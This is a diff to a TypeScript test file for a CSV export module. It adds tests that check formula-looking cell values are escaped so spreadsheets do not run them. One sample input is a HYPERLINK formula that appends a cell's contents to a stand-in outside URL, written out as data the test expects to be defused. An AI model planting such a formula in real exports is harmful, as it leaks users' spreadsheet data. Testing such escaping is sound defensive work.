@@ -1,6 +1,12 @@
 import { describe, expect, it } from 'vitest';
 import type { SqlRow } from '../platform/sql';
-import { exportFileName, parseMapLocation, recordsCsv, recordsGeoJson } from './record-export';
+import {
+  exportFileName,
+  parseMapLocation,
+  recordsCsv,
+  recordsGeoJson,
+  spreadsheetText,
+} from './record-export';
 import { RECORD_TABLES, ROW_ID, ROW_MAP_LOC, type RecordTable } from './record-tables';
 
 const fitting = RECORD_TABLES.find((t) => t.operation === 'show_fitting_types_table') as RecordTable;
@@ -39,6 +45,25 @@ describe('CSV', () => {
       'DI Fitting,,73.900000 18.567500,Z1,P2,N,18.5675,73.9',
       '',
     ]);
+  });
+
+  it.each([
+    ['=HYPERLINK("http://x.example/?"&A1)', `'=HYPERLINK("http://x.example/?"&A1)`],
+    ['+91 98220 00000', "'+91 98220 00000"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
+    ['\t=1', "'\t=1"],
+    ['-12.5', '-12.5'],
+    ['+7', '+7'],
+    ['a=b', 'a=b'],
+    ['', ''],
+  ])('keeps %j from running as a formula: %j', (text, shown) => {
+    expect(spreadsheetText(text)).toBe(shown);
+  });
+
+  it('writes a formula-like remark as text, quoted as any other, and leaves its coordinates numbers', () => {
+    const csv = recordsCsv(fitting, [line('=1+2,3', '-0.127700 51.507400')]);
+    expect(csv.split('\r\n')[1]).toBe(`DI Fitting,"'=1+2,3",'-0.127700 51.507400,Z1,P2,N,51.5074,-0.1277`);
   });
 
   it('leaves latitude and longitude empty where the map location cannot be read', () => {
